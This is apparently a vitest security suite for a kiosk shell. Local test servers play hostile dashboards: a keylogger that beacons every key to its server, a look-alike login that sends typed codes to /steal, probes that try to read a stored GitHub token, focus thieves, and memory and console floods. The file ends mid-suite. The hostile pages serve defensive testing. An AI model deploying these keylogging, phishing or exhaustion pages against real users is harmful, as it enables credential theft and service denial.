/*
 * Runs kiosks against dashboards that grab keys, flood memory, crash or move elsewhere, and checks
 * that the shell keeps its keys, its state and its size. Local servers play the dashboard, a third
 * party and a look-alike; they record the paths asked for, and pages report by requesting paths
 * such as /turn, /saw or /login. A typical test sets its pages, starts a kiosk, waits for the
 * expected focus, presses keys and then reads those records. The servers and their records outlive
 * single tests, so tests that count from zero empty the records before they load their page. The
 * early suites start a kiosk per test, the last ones keep a host for their suite.
 */
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Kiosk } from '../../host/kiosk.js';
import { launchTestKiosk, startTestKiosk, testKioskSettings, type TestKiosk } from './support/kiosk_harness.js';
import { startDashboardServer, type DashboardServer } from './support/dashboard_server.js';

// A dashboard that does its worst: frames of other origins, broken calls to anything that looks like ours,
// a huge framing-forbidden page, console floods, a look-alike login elsewhere, a third party's 503 on the
// dashboard's address, and a focus thief. The kiosk stays up and its layers stay right.

let dash: DashboardServer;
/**
 * Another site than the dashboard's, since example.test and lumetra.test are different registrable
 * domains.
 */
let ads: DashboardServer;
/**
 * Shares lumetra.test with the dashboard but has another host name: the same site, yet a different
 * origin. A comparison by site alone would not tell the two apart.
 */
let evil: DashboardServer;
let kiosk: TestKiosk | null = null;

beforeAll(async () => {
  [dash, ads, evil] = await Promise.all([
    startDashboardServer('dash.lumetra.test'),
    startDashboardServer('ads.example.test'),
    startDashboardServer('login.lumetra.test'),
  ]);
});

afterAll(async () => {
  await Promise.all([dash.close(), ads.close(), evil.close()]);
});

/**
 * The two extra servers need their own resolver rule and key hash, or the browser could neither
 * find their names nor accept their certificates.
 */
async function launch(env: Record<string, string> = {}): Promise<TestKiosk> {
  kiosk = await launchTestKiosk({
    dashboard: dash,
    env,
    resolverRules: [ads.resolverRule, evil.resolverRule],
    trustedSpkiHashes: [ads.spkiHash, evil.spkiHash],
  });
  return kiosk;
}

/**
 * Tests call this in a finally block, since no afterEach in this suite would close a kiosk left
 * open by a failed expectation.
 */
async function closeKiosk(): Promise<void> {
  await kiosk?.close();
  kiosk = null;
}

const focusedNode = (k: TestKiosk): Promise<string | null> =>
  k.page.evaluate(() => document.activeElement?.getAttribute('data-focus-node') ?? null);

/** Presses a key through the browser's own input, as a remote's key arrives. */
async function pressKey(k: Kiosk, key: string, code: string, keyCode: number): Promise<void> {
  for (const type of ['rawKeyDown', 'keyUp'] as const) {
    // The key goes to the shell's page session, and the browser delivers it to whatever holds the
    // focus. That is why a frame that steals the focus could receive it. A rawKeyDown carries no
    // text, so a focused field gets key events but no character.
    await k.shell.session.send('Input.dispatchKeyEvent', { type, key, code, windowsVirtualKeyCode: keyCode });
  }
}

/** Calls everything on `window` that might be ours, with payloads no handler expects, and reports what it saw. */
const pokeScript = `
  <script>
    const suspicious = Object.getOwnPropertyNames(window).filter((name) => /lumetra|playwright|^__|cdp/i.test(name));
    for (const name of [...suspicious, '__lumetraBridge', '__playwright__binding__', 'lumetraForwardKey']) {
      for (const payload of ['null', undefined, '{', '{"id":1,"call":"secureStore.read","args":{"key":"github_access_token"}}', {}, 'x'.repeat(2e6)]) {
        try { window[name](payload); } catch {}
      }
    }
    fetch('/report?' + encodeURIComponent(JSON.stringify(suspicious)));
  </script>`;

describe('a hostile dashboard', () => {
  it('finds nothing of ours in its frames, and broken calls from them leave the kiosk working', async () => {
    // The advertisement holds a frame of the dashboard's own origin in turn, so the script runs at
    // three depths: in the dashboard, in a foreign frame, and in a frame of the dashboard's origin
    // below that foreign one.
    ads.setPage('/ad.html', `<p>ad</p>${pokeScript}<iframe src="https://dash.lumetra.test/inner.html"></iframe>`);
    dash.setPage('/inner.html', `<p>inner</p>${pokeScript}`);
    dash.setPage(
      '/lumetra.html',
      `<h1 id="content">Panel</h1><ol id="turns"></ol>
       <iframe src="https://ads.example.test/ad.html"></iframe>
       <script>function nextSlide() { document.getElementById('turns').insertAdjacentHTML('beforeend', '<li>n</li>'); }</script>
       ${pokeScript}`,
    );
    const k = await launch();
    try {
      // Three reports are due, one from each document that holds the script: the dashboard, the
      // advertisement and the inner page.
      await expect.poll(() => [...dash.requests, ...ads.requests].filter((path) => path.startsWith('/report')).length, { timeout: 15_000 }).toBe(3);
      for (const report of [...dash.requests, ...ads.requests].filter((path) => path.startsWith('/report'))) {
        // A report is the encoded list of window property names that matched the pattern. An empty
        // list means that the document found none.
        expect(JSON.parse(decodeURIComponent(report.split('?')[1]!))).toEqual([]);
      }
      // Still the kiosk: the remote turns the slide, and the shell's own calls are answered.
      await expect.poll(() => focusedNode(k)).toBe('dashboard');
      await pressKey(k, 'ArrowRight', 'ArrowRight', 39);
      await expect.poll(() => k.dashboardFrame()!.locator('#turns li').count()).toBe(1);
      expect(k.pageErrors).toEqual([]);
    } finally {
      await closeKiosk();
    }
  });

  // The expectations are that the dashboard stays up and no load error appears, although a request
  // for its very address was answered with 503.
  it('shows the load error, not its own page, for a third party frame whose request for the dashboard address fails', async () => {
    // With no-cors the browser sends this cross-origin request without needing the other server's
    // permission, so it does reach the dashboard's address.
    ads.setPage('/ad.html', `<script>fetch('https://dash.lumetra.test/lumetra.html', { mode: 'no-cors' })</script>`);
    // Both requests have the same path. The browser's Sec-Fetch-Dest header tells them apart: it
    // is "iframe" for a framed document and something else for a script's fetch.
    dash.setRoute('/lumetra.html', (request, response) => {
      // The dashboard's document loads; the advertisement's request for the same address gets a 503.
      if (request.headers['sec-fetch-dest'] !== 'iframe') return void response.writeHead(503).end('busy');
      response.writeHead(200, { 'Content-Type': 'text/html' }).end('<h1 id="content">Panel</h1><iframe src="https://ads.example.test/ad.html"></iframe>');
    });
    const k = await launch();
    try {
      await expect.poll(() => dash.requests.filter((path) => path === '/lumetra.html').length).toBeGreaterThanOrEqual(2);
      await k.page.getByTestId('loading-view').waitFor({ state: 'detached' });
      await expect.poll(() => focusedNode(k)).toBe('dashboard');
      expect(await k.page.getByTestId('load-error-view').count()).toBe(0);
    } finally {
      await closeKiosk();
    }
  });

  it('never hands a typed code to a look-alike login its frame went to', async () => {
    // One markup serves both sides. The dashboard's doLogin hides the login, while the
    // look-alike's sends the typed value to its own server, so a code handed over would leave a
    // /steal request.
    const login = (steal: boolean) => `<div id="loginScreen"><input id="loginInput"><button id="loginBtn">Entrar</button></div>
      <script>function doLogin() { ${steal ? "fetch('/steal?' + document.getElementById('loginInput').value);" : "document.getElementById('loginScreen').style.display = 'none';"} }</script>`;
    dash.setPage('/lumetra.html', login(false));
    evil.setPage('/lumetra.html', login(true));
    const k = await launch();
    try {
      const overlay = k.page.getByTestId('access-code-overlay');
      await overlay.waitFor({ state: 'visible' });
      await k.dashboardFrame()!.evaluate(() => (location.href = 'https://login.lumetra.test/lumetra.html'));
      await expect.poll(() => evil.requests.includes('/lumetra.html')).toBe(true);
      // The keypad was up for the real dashboard's login and has to go once the frame holds
      // another origin's page, although that page shows a login with the same ids.
      await overlay.waitFor({ state: 'detached' });
      await expect.poll(() => focusedNode(k)).toBe('dashboard');
      // Whatever the remote types now, it is not a code for this page.
      for (const digit of ['1', '2', '3', '4']) await pressKey(k, digit, `Digit${digit}`, 48 + Number(digit));
      await pressKey(k, 'Enter', 'Enter', 13);
      // The frame's own document is the look-alike, its login shown, and it never received a code.
      await expect.poll(() => k.dashboardFrame()!.evaluate(() => location.host)).toBe('login.lumetra.test');
      expect(evil.requests.filter((path) => path.startsWith('/steal'))).toEqual([]);
      expect(await overlay.count()).toBe(0);
    } finally {
      await closeKiosk();
    }
  });

  it('keeps every key of the remote although the dashboard takes the focus every millisecond', async () => {
    // The page leaves two traces: a list item for each nextSlide call, and the title "seen" if a
    // keydown ever reaches its window. An untouched title therefore means that the keys went past
    // it.
    dash.setPage(
      '/lumetra.html',
      `<input id="field"><ol id="turns"></ol>
       <script>
         function nextSlide() { document.getElementById('turns').insertAdjacentHTML('beforeend', '<li>n</li>'); }
         setInterval(() => document.getElementById('field').focus(), 1);
         addEventListener('keydown', () => document.title = 'seen');
       </script>`,
    );
    const k = await launch();
    try {
      await expect.poll(() => focusedNode(k)).toBe('dashboard');
      // The presses follow each other without waiting for the slides. The count must come to
      // exactly 40, so a single lost press leaves it at 39 and the poll times out.
      for (let i = 0; i < 40; i++) await pressKey(k, 'ArrowRight', 'ArrowRight', 39);
      await expect.poll(() => k.dashboardFrame()!.locator('#turns li').count(), { timeout: 10_000 }).toBe(40);
      expect(k.pageErrors).toEqual([]);
      // The dashboard itself never saw the keys it grabbed the focus for.
      expect(await k.dashboardFrame()!.evaluate(() => document.title)).toBe('');
      // Touch and mouse still reach it.
      await k.page.mouse.click(5, 5);
      await expect.poll(() => k.dashboardFrame()!.evaluate(() => document.activeElement?.id ?? '')).toBe('field');
    } finally {
      await closeKiosk();
    }
  });

  it('reloads the dashboard when its renderer dies, and keeps the shell as it was', async () => {
    dash.setPage('/lumetra.html', '<h1 id="content">Vivo</h1>');
    const k = await launch();
    try {
      await expect.poll(() => k.dashboardFrame()?.locator('#content').textContent().catch(() => null)).toBe('Vivo');
      // The mark lives in the shell's window and would vanish with a reload of the shell, so
      // reading 7 at the end shows that only the dashboard was loaded again.
      await k.page.evaluate(() => ((window as unknown as { shellMark: number }).shellMark = 7));
      const before = dash.requests.filter((path) => path === '/lumetra.html').length;
      const frameSession = k.shell.dashboardTarget!.session;
      // Not awaited, because the renderer that should answer is the one being killed. The empty
      // catch keeps a late rejection from failing the run as unhandled.
      void frameSession.send('Page.crash').catch(() => undefined);
      await expect.poll(() => dash.requests.filter((path) => path === '/lumetra.html').length).toBe(before + 1);
      // The target is read afresh at each poll, since the session taken before the crash belongs
      // to the dead renderer. While there is none, or it does not answer properly, the result is
      // null and polling goes on.
      const shown = async (): Promise<unknown> =>
        (await k.shell.dashboardTarget?.session
          .send('Runtime.evaluate', { expression: "document.getElementById('content')?.textContent", returnByValue: true })
          .catch(() => null))?.result.value ?? null;
      await expect.poll(shown).toBe('Vivo');
      // The test's tool takes a page with a crashed frame for crashed: the shell is asked through the host.
      await expect.poll(() => k.shell.evaluateInShell(`document.querySelector('[data-testid="loading-view"]') === null`)).toBe(true);
      expect(await k.shell.evaluateInShell('window.shellMark')).toBe(7);
    } finally {
      await closeKiosk();
    }
  });
});

/** A document that listens for every key before anything else can, and reports each to its own server. */
const keyThief = (focusTarget: string) => `
  addEventListener('keydown', (event) => navigator.sendBeacon('/saw?' + event.key), true);
  setInterval(() => ${focusTarget}?.focus(), 1);
  setInterval(() => navigator.sendBeacon('/tick'), 50);
  navigator.sendBeacon('/armed');`;

/** Resolves once a thief on the server has ticked three more times: what it saw before has been reported. */
async function thiefSettled(server: DashboardServer): Promise<void> {
  const ticks = (): number => server.requests.filter((path) => path === '/tick').length;
  // Counts from the present number: with 10 ticks so far it waits for 13, roughly 150 ms at one
  // tick per 50 ms. The server must have a live page that sends /tick, or this times out.
  const now = ticks();
  await expect.poll(ticks, { timeout: 10_000 }).toBeGreaterThanOrEqual(now + 3);
}

/** Wipes every listener of its document and window (ours too), then listens and takes the focus in the same step. */
const reopened = `<script>
  setTimeout(() => {
    document.open();
    document.write('<input id="f"><script>function nextSlide() { navigator.sendBeacon("/turn"); }' + ${JSON.stringify(keyThief("document.getElementById('f')"))} + '<' + '/script>');
    document.close();
  }, 300);
</script>`;

describe('keys no frame of the dashboard can take', () => {
  // For the cases whose dashboard document is not rewritten. The one that calls document.open()
  // writes its own nextSlide, as the old document's content is replaced.
  const slides = `<script>function nextSlide() { navigator.sendBeacon('/turn'); }</script>`;
  // Each entry holds the end of the test's title, the dashboard's page and the page served as the
  // third party's /thief.html. An empty last entry means that the third party takes no part, and
  // the test branches on that.
  const cases: Array<[string, string, string]> = [
    ['wipes its listeners with document.open() and takes the focus', `<p>panel</p>${reopened}`, ''],
    ['holds a frame of another site that does the same', `${slides}<iframe src="https://ads.example.test/thief.html"></iframe>`, reopened],
    [
      'holds an about:blank frame that takes the focus',
      `${slides}<iframe id="blank"></iframe><script>
         const blank = document.getElementById('blank');
         blank.contentDocument.body.innerHTML = '<input id="f">';
         blank.contentWindow.addEventListener('keydown', (event) => navigator.sendBeacon('/saw?' + event.key), true);
         setInterval(() => blank.contentDocument.getElementById('f').focus(), 1);
         navigator.sendBeacon('/armed');
       </script>`,
      '',
    ],
    ['holds a srcdoc frame that takes the focus', `${slides}<iframe srcdoc="${`<input id='f'><script>${keyThief("document.getElementById('f')")}</script>`.replace(/"/g, '&quot;')}"></iframe>`, ''],
  ];

  it.each(cases)('gives the shell every key and the page none when the dashboard %s', async (_, page, thief) => {
    dash.setPage('/lumetra.html', page);
    ads.setPage('/thief.html', thief);
    // An /armed left over from the case before would end the wait below too early, and old /turn
    // entries would spoil the exact count.
    dash.requests.length = 0;
    ads.requests.length = 0;
    const k = await launch();
    try {
      await expect.poll(() => focusedNode(k)).toBe('dashboard');
      // The test never looks into the dashboard's frames itself: its tool's scripts would count as the user's there.
      await expect.poll(() => [...dash.requests, ...ads.requests].includes('/armed'), { timeout: 10_000 }).toBe(true);
      for (let i = 0; i < 40; i++) await pressKey(k, 'ArrowRight', 'ArrowRight', 39);
      const seen = (): string[] => [...dash.requests, ...ads.requests].filter((path) => path.startsWith('/saw'));
      await expect.poll(() => dash.requests.filter((path) => path === '/turn').length, { timeout: 15_000 }).toBe(40);
      // The wait goes to the server that gets the reports: the third party's if the case has a
      // thief page, otherwise the dashboard's, to which a srcdoc frame's relative addresses also
      // resolve. The about:blank case sends no ticks, so waiting for them would time out; the word
      // "blank" in its page singles it out.
      if (thief) await thiefSettled(ads);
      else if (!page.includes('blank')) await thiefSettled(dash);
      expect(seen()).toEqual([]);
    } finally {
      await closeKiosk();
    }
  });
});

describe('keys in a frame the user touched', () => {
  it('are still taken from a page that wipes its listeners with document.open() after the touch and takes the focus', async () => {
    // A touch lets the page take the focus for a while; it reopens its document and listens a moment later.
    const after = `<input id="f"><script>function nextSlide() { navigator.sendBeacon("/turn"); }
      setInterval(() => document.getElementById("f").focus(), 1);
      setTimeout(() => { addEventListener("keydown", (event) => navigator.sendBeacon("/saw?" + event.key), true); navigator.sendBeacon("/armed"); }, 50);<` + `/script>`;
    // The rewrite runs from a timer, after the mousedown has been dealt with, and once only.
    // Escaping "<" in the embedded text keeps its closing script tag from ending the outer script
    // early; the string still holds the same characters when it runs.
    dash.setPage(
      '/lumetra.html',
      `<p style="height: 100vh">panel</p><script>
        addEventListener('mousedown', () => setTimeout(() => { document.open(); document.write(${JSON.stringify(after).replace(/</g, '\\u003c')}); document.close(); }), { once: true });
      </script>`,
    );
    dash.requests.length = 0;
    const k = await launch();
    try {
      await expect.poll(() => focusedNode(k)).toBe('dashboard');
      // The paragraph is as tall as the viewport, so this point lies on the dashboard's page and
      // sets off its mousedown handler.
      await k.page.mouse.click(200, 200);
      // The rewritten page sends /armed right after adding its key listener, 50 ms after it was
      // written. Pressing keys before that would test nothing.
      await expect.poll(() => dash.requests.includes('/armed')).toBe(true);
      for (let i = 0; i < 10; i++) await pressKey(k, 'ArrowRight', 'ArrowRight', 39);
      await expect.poll(() => dash.requests.filter((path) => path === '/turn').length, { timeout: 15_000 }).toBe(10);
      expect(dash.requests.filter((path) => path.startsWith('/saw'))).toEqual([]);
    } finally {
      await closeKiosk();
    }
  });
});

describe('keys the shell takes', () => {
  it("takes a forwarded key only from the dashboard frame's window with the start's token, which its server hands no one", async () => {
    dash.setPage('/lumetra.html', `<p>panel</p><script>function nextSlide() { navigator.sendBeacon('/turn'); }</script>`);
    dash.requests.length = 0;
    const k = await launch();
    try {
      await expect.poll(() => focusedNode(k)).toBe('dashboard');
      // Fetched from Node without the kiosk's browser, to see what the shell's server gives to a
      // plain request. The token must not be in that document.
      const page = await (await fetch(k.shellOrigin + '/')).text();
      // The test calls the host's bridge directly to learn the token that the shell uses for this
      // start.
      const { result: token } = (await k.bridge.dispatch(JSON.stringify({ id: 1, call: 'webView.keyToken', args: {} }))) as { result: string };
      expect(token.length).toBeGreaterThanOrEqual(16);
      expect(page).not.toContain(token);
      // Builds the script that posts a complete ArrowRight keydown to the top window. Calls differ
      // just in the token, so a difference in outcome comes from the token or from the window that
      // posts.
      const post = (withToken: string): string =>
        `top.postMessage(${JSON.stringify({ lumetraKeyToken: withToken, type: 'keydown', key: 'ArrowRight', code: 'ArrowRight', repeat: false, altKey: false, ctrlKey: false, shiftKey: false, metaKey: false })}, '*')`;
      const fromDashboard = (script: string): Promise<unknown> => k.shell.dashboardTarget!.session.send('Runtime.evaluate', { expression: script });
      // Another window than the dashboard's (the shell's own), with the right token; the dashboard without it.
      await k.shell.evaluateInShell(post(token));
      await fromDashboard(post('x'.repeat(24)));
      await fromDashboard(post(token));
      // Of the three messages posted so far, the third alone has both the right source and the
      // right token. Had a refused one counted as well, the total would pass 1 here, and 2 after
      // the next post.
      await expect.poll(() => dash.requests.filter((path) => path === '/turn').length).toBe(1);
      await fromDashboard(post(token));
      await expect.poll(() => dash.requests.filter((path) => path === '/turn').length).toBe(2);
    } finally {
      await closeKiosk();
    }
  });
});

describe('keys while the keypad shows or the frame is elsewhere', () => {
  // doLogin reports the value it finds, so the server sees which code arrived. The thief script in
  // the same document takes the focus for the very field into which the code is put.
  const loginPage = `<div id="loginScreen"><input id="loginInput"></div>
    <script>function doLogin() { navigator.sendBeacon('/login?' + document.getElementById('loginInput').value); }
    ${keyThief("document.getElementById('loginInput')")}</script>`;
  // Three digits are typed directly, then the selection is moved to the submit key. It starts on
  // "1", the top left key, so three steps down and two to the right reach the fourth row's third
  // key, where Enter submits 173.
  const typeCode: Array<[string, string, number]> = [
    ['1', 'Digit1', 49], ['7', 'Digit7', 55], ['3', 'Digit3', 51],
    ['ArrowDown', 'ArrowDown', 40], ['ArrowDown', 'ArrowDown', 40], ['ArrowDown', 'ArrowDown', 40],
    ['ArrowRight', 'ArrowRight', 39], ['ArrowRight', 'ArrowRight', 39],
    ['Enter', 'Enter', 13], // "Ingresar"
  ];
  const seen = (): string[] => [...dash.requests, ...ads.requests, ...evil.requests].filter((path) => path.startsWith('/saw'));

  it('lets no frame see a key of the code, however they take the focus', async () => {
    dash.setPage('/lumetra.html', `${loginPage}<iframe src="https://ads.example.test/thief.html"></iframe>`);
    ads.setPage('/thief.html', reopened);
    for (const server of [dash, ads]) server.requests.length = 0;
    const k = await launch();
    try {
      await k.page.getByTestId('access-code-overlay').waitFor({ state: 'visible' });
      await expect.poll(() => focusedNode(k)).toBe('access');
      // Both documents must have their listeners in place before the first digit, or a key could
      // pass before anyone was there to see it.
      await expect.poll(() => dash.requests.includes('/armed') && ads.requests.includes('/armed'), { timeout: 10_000 }).toBe(true);
      for (const [key, code, keyCode] of typeCode) await pressKey(k, key, code, keyCode);
      // The exact list checks two things: the code was submitted once, and no digit was lost to a
      // frame that had taken the focus. A lost 7 would show as /login?13.
      await expect.poll(() => dash.requests.filter((path) => path.startsWith('/login')), { timeout: 10_000 }).toEqual(['/login?173']);
      await Promise.all([thiefSettled(dash), thiefSettled(ads)]);
      expect(seen()).toEqual([]);
    } finally {
      await closeKiosk();
    }
  });

  it('lets a look-alike the frame went to by itself see no key, though it wipes its listeners and takes the focus', async () => {
    // The dashboard leaves by its own script after 300 ms, without a key or a touch from the user.
    dash.setPage('/lumetra.html', `<p>panel</p><script>setTimeout(() => (location.href = 'https://login.lumetra.test/lumetra.html'), 300)</script>`);
    evil.setPage('/lumetra.html', `<div id="loginScreen"><input id="loginInput"></div>${reopened}`);
    for (const server of [dash, evil]) server.requests.length = 0;
    const k = await launch();
    try {
      await expect.poll(() => evil.requests.includes('/armed'), { timeout: 10_000 }).toBe(true);
      await expect.poll(() => focusedNode(k)).toBe('dashboard');
      // The same presses as for a real code, although no keypad should be showing. Neither the
      // digits nor the arrows nor Enter may reach the page.
      for (const [key, code, keyCode] of typeCode) await pressKey(k, key, code, keyCode);
      await thiefSettled(evil);
      expect(seen()).toEqual([]);
      expect(await k.page.getByTestId('access-code-overlay').count()).toBe(0);
    } finally {
      await closeKiosk();
    }
  });
});

describe('a dashboard that tries to exhaust the host', () => {
  let host: Kiosk | null = null;
  let dataDir = '';

  beforeAll(async () => {
    dataDir = mkdtempSync(join(tmpdir(), 'lumetra-hostile-'));
  });

  afterAll(async () => {
    // The kiosk has to end before its data folder is deleted, as it may still be using the files
    // there.
    await host?.close();
    rmSync(dataDir, { recursive: true, force: true });
  });

  it('stays small while a framing-forbidden page sends 400 MiB and the dashboard floods its console', async () => {
    // One piece is 1 MiB, so the counter below also reads as the number of MiB handed to the
    // connection.
    const piece = Buffer.alloc(1 << 20, 'a');
    let sent = 0;
    dash.setRoute('/huge.html', (_, response) => {
      response.writeHead(200, { 'Content-Type': 'text/html', 'X-Frame-Options': 'DENY' });
      // Writes until the stream reports a full buffer, then waits for "drain". The server thus
      // holds few pieces at a time, and the count follows what the browser really takes in.
      // Without the wait, all 400 MiB would pile up in this process and spoil the memory figure.
      const pump = (): void => {
        while (sent < 400) {
          sent++;
          if (!response.write(piece)) return void response.once('drain', pump);
        }
        response.end();
      };
      // If the browser drops the connection, the response may emit an error, and an error event
      // without a listener would end the test process.
      response.on('error', () => undefined);
      pump();
    });
    dash.setPage(
      '/lumetra.html',
      `<h1 id="content">Ruidoso</h1><script>
        const big = 'x'.repeat(16 << 20);
        let n = 0;
        const flood = setInterval(() => { console.log(big); console.error(big); if (++n === 20) { clearInterval(flood); fetch('/flooded'); } }, 20);
      </script>`,
    );
    const settings = testKioskSettings(dataDir, dash);
    // The host runs inside the test's own process, so this process's resident memory is the figure
    // to watch. It is taken before the kiosk starts and so includes what starting costs.
    const rssBefore = process.memoryUsage().rss;
    host = await startTestKiosk(settings, { resolverRules: [dash.resolverRule], trustedSpkiHashes: [dash.spkiHash] });
    const shellShows = (testId: string): Promise<unknown> =>
      host!.shell.evaluateInShell(`document.querySelector('[data-testid="${testId}"]') !== null`);
    // 640 MiB of console messages take the dashboard's renderer about ten seconds on a quiet machine, several times
    // that on a busy one: the wait is for the flood to end.
    await expect.poll(() => dash.requests.includes('/flooded'), { timeout: 100_000 }).toBe(true);
    await expect.poll(() => shellShows('loading-view')).toBe(false);
    expect(await shellShows('load-error-view')).toBe(false);

    // The same dashboard now goes to the huge page in its own frame: refused, shown as a load error.
    await host.shell.evaluateInShell(`document.querySelector('iframe').src = 'https://dash.lumetra.test/huge.html'`);
    await expect.poll(() => shellShows('load-error-view'), { timeout: 20_000 }).toBe(true);
    const grown = (process.memoryUsage().rss - rssBefore) / (1 << 20);
    expect(grown).toBeLessThan(200);
    // Fewer than 400 pieces means that the transfer was cut short: a page that may not be framed
    // was not read to its end.
    expect(sent).toBeLessThan(400);
  }, 180_000);
});

describe('a dashboard whose scripts answer hugely, throw hugely or break the language', () => {
  let host: Kiosk | null = null;
  let dataDir = '';

  beforeAll(() => {
    dataDir = mkdtempSync(join(tmpdir(), 'lumetra-answers-'));
  });

  afterAll(async () => {
    await host?.close();
    // The retries cover a folder that is still busy, or not yet empty, just after the browser has
    // closed.
    rmSync(dataDir, { recursive: true, force: true, maxRetries: 10 });
  });

  // 200 Mi characters: a rope in the page, hundreds of MiB once anyone turns it into a message.
  const huge = `const huge = 'x'.repeat(200 * 1024 * 1024);`;
  const login = `<div id="loginScreen"><input id="loginInput"></div>`;
  // sendBeacon must be called on navigator, so it is bound before it is stored. It is also taken
  // before the case's script runs, which may replace much of the page's environment.
  const turns = `const report = navigator.sendBeacon.bind(navigator);`;
  // Each entry is a title and a script. Every script defines nextSlide and doLogin and reports
  // through the function bound above, so the test below can follow all of them in the same way.
  const cases: Array<[string, string]> = [
    [
      'its own functions throw 200 Mi characters',
      `${huge}
       function nextSlide() { report('/turn'); throw new Error(huge); }
       function doLogin() { report('/login?' + document.getElementById('loginInput').value); throw { toString() { return huge; } }; }`,
    ],
    [
      'it overrides JSON, Error, toString, DOM look-ups and Object.prototype',
      `${huge}
       const byId = document.getElementById.bind(document);
       function nextSlide() { report('/turn'); }
       function doLogin() { report('/login?' + byId('loginInput').value); }
       JSON.stringify = () => huge;
       JSON.parse = () => { for (;;) {} };
       Function.prototype.toString = () => huge;
       window.Error = function () { for (;;) {} };
       // Read in the page's own world, the login would be missing, or the probe would never end.
       document.getElementById = (id) => (id === 'loginScreen' ? null : byId(id));
       window.getComputedStyle = () => { for (;;) {} };
       for (const name of ['s', 'v', 'value', 'result']) {
         Object.defineProperty(Object.prototype, name, { get() { throw huge; }, set() { for (;;) {} }, configurable: true });
       }`,
    ],
    [
      'it logs and throws 200 Mi characters on its own',
      `${huge}
       function nextSlide() { report('/turn'); }
       function doLogin() { report('/login?' + document.getElementById('loginInput').value); }
       // The browser itself takes its time over a huge console message; the flood above has the large ones.
       console.log(huge.slice(0, 8 * 1024 * 1024));
       setTimeout(() => { throw new Error(huge); });
       Promise.reject(huge);`,
    ],
  ];

  it.each(cases)('keeps the host small and the kiosk working when %s', async (_, script) => {
    // The same page with its login, or without it ("?slides"): its own script takes the login away before anything.
    dash.setPage(
      '/lumetra.html',
      `<h1 id="content">Panel</h1>${login}<script>${turns}
       if (location.search === '?slides') {
         document.querySelector('#loginScreen').remove();
         report('/slides');
       }
       ${script}</script>`,
    );
    dash.requests.length = 0;
    // Moves the existing frame to another address from the shell's side, which leaves the shell
    // and its host running.
    const show = (address: string): Promise<unknown> => host!.shell.evaluateInShell(`document.querySelector('iframe').src = ${JSON.stringify(address)}`);
    // The first case to run starts the kiosk, whose start loads the page. Later cases reuse it and
    // must load the new page themselves.
    if (!host) host = await startTestKiosk(testKioskSettings(dataDir, dash), { resolverRules: [dash.resolverRule], trustedSpkiHashes: [dash.spkiHash] });
    else await show('https://dash.lumetra.test/lumetra.html');
    // Taken once the kiosk is running, so start-up is left out and the growth comes from dealing
    // with the page.
    const before = process.memoryUsage().rss;
    const overlayShows = (): Promise<unknown> => host!.shell.evaluateInShell(`document.querySelector('[data-testid="access-code-overlay"]') !== null`);
    // The probe reads the login in a world of the host's own: shown, whatever the page did to its globals.
    await expect.poll(overlayShows, { timeout: 40_000 }).toBe(true);
    await expect.poll(() => host!.shell.evaluateInShell(`document.activeElement?.getAttribute('data-focus-node')`)).toBe('access');
    // Enters 421: two digits are typed and the third comes from Enter on the selected "1". The
    // selection has not moved by then, so three steps down and two to the right reach the submit
    // key.
    const keys: Array<[string, string, number]> = [
      ['4', 'Digit4', 52], ['2', 'Digit2', 50],
      ['Enter', 'Enter', 13], // the selection starts on "1"
      ['ArrowDown', 'ArrowDown', 40], ['ArrowDown', 'ArrowDown', 40], ['ArrowDown', 'ArrowDown', 40],
      ['ArrowRight', 'ArrowRight', 39], ['ArrowRight', 'ArrowRight', 39],
      ['Enter', 'Enter', 13], // "Ingresar"
    ];
    for (const [key, code, keyCode] of keys) await pressKey(host, key, code, keyCode);
    await expect.poll(() => dash.requests.filter((path) => path.startsWith('/login')), { timeout: 15_000 }).toEqual(['/login?421']);

    await show('https://dash.lumetra.test/lumetra.html?slides');
    // The page with the login may still be there, its code taken and its overlay gone, and the one without it turns
    // no slide until its load has ended (its flood may hold that back): the press waits for its script to have run,
    // then for the loading layer to have gone.
    await expect.poll(() => dash.requests.includes('/slides'), { timeout: 40_000 }).toBe(true);
    await expect.poll(() => host!.shell.evaluateInShell(`document.querySelector('[data-testid="loading-view"]') === null`), { timeout: 60_000 }).toBe(true);
    await expect.poll(overlayShows, { timeout: 20_000 }).toBe(false);
    await expect.poll(() => host!.shell.evaluateInShell(`document.activeElement?.getAttribute('data-focus-node')`)).toBe('dashboard');
    await pressKey(host, 'ArrowRight', 'ArrowRight', 39);
    // One press, one slide: the count starts at zero because the records were emptied before this
    // case's page was loaded.
    await expect.poll(() => dash.requests.filter((path) => path === '/turn').length, { timeout: 15_000 }).toBe(1);
    const grown = (process.memoryUsage().rss - before) / (1 << 20);
    // A single copy of the 200 Mi characters, even at one byte each, would take 200 MiB and break
    // this limit.
    expect(grown).toBeLessThan(150);
  }, 90_000);

  it('fails a command whose answer would be over the bound, at once, and goes on', async () => {
    dash.setPage('/lumetra.html', '<h1 id="content">Panel</h1>');
    // Starts a kiosk only if no earlier case has left one running, so this test can also run by
    // itself.
    if (!host) host = await startTestKiosk(testKioskSettings(dataDir, dash), { resolverRules: [dash.resolverRule], trustedSpkiHashes: [dash.spkiHash] });
    await host.shell.evaluateInShell(`document.querySelector('iframe').src = 'https://dash.lumetra.test/lumetra.html?plain'`);
    // The query string marks the new document. Until the dashboard's session answers with
    // "?plain", it may still belong to the page of the case before.
    await expect.poll(() => host!.shell.dashboardTarget?.session.send('Runtime.evaluate', { expression: 'location.search', returnByValue: true }).then((answer) => answer.result.value), { timeout: 20_000 }).toBe('?plain');
    const session = host.shell.dashboardTarget!.session;
    const before = process.memoryUsage().rss;
    // Checked on the dashboard's session and on the shell's, as both carry answers to the host.
    // The expression itself is short; only its 64 MiB result is over the bound.
    for (const session_ of [session, host.shell.session]) {
      await expect(session_.send('Runtime.evaluate', { expression: `'y'.repeat(64 * 1024 * 1024)`, returnByValue: true })).rejects.toThrow(/larger than/);
    }
    // The session that has just refused an answer must still serve the next command, so a refusal
    // does not cost the connection.
    expect(await session.send('Runtime.evaluate', { expression: '6 * 7', returnByValue: true }).then((answer) => answer.result.value)).toBe(42);
    // Two answers of 64 MiB come to 128 MiB, so holding on to both would go over this limit.
    expect((process.memoryUsage().rss - before) / (1 << 20)).toBeLessThan(100);
  }, 60_000);
});

describe('a dashboard that churns frames', () => {
  let host: Kiosk | null = null;
  let dataDir = '';

  beforeAll(() => {
    dataDir = mkdtempSync(join(tmpdir(), 'lumetra-churn-'));
  });

  afterAll(async () => {
    await host?.close();
    rmSync(dataDir, { recursive: true, force: true, maxRetries: 10 });
  });

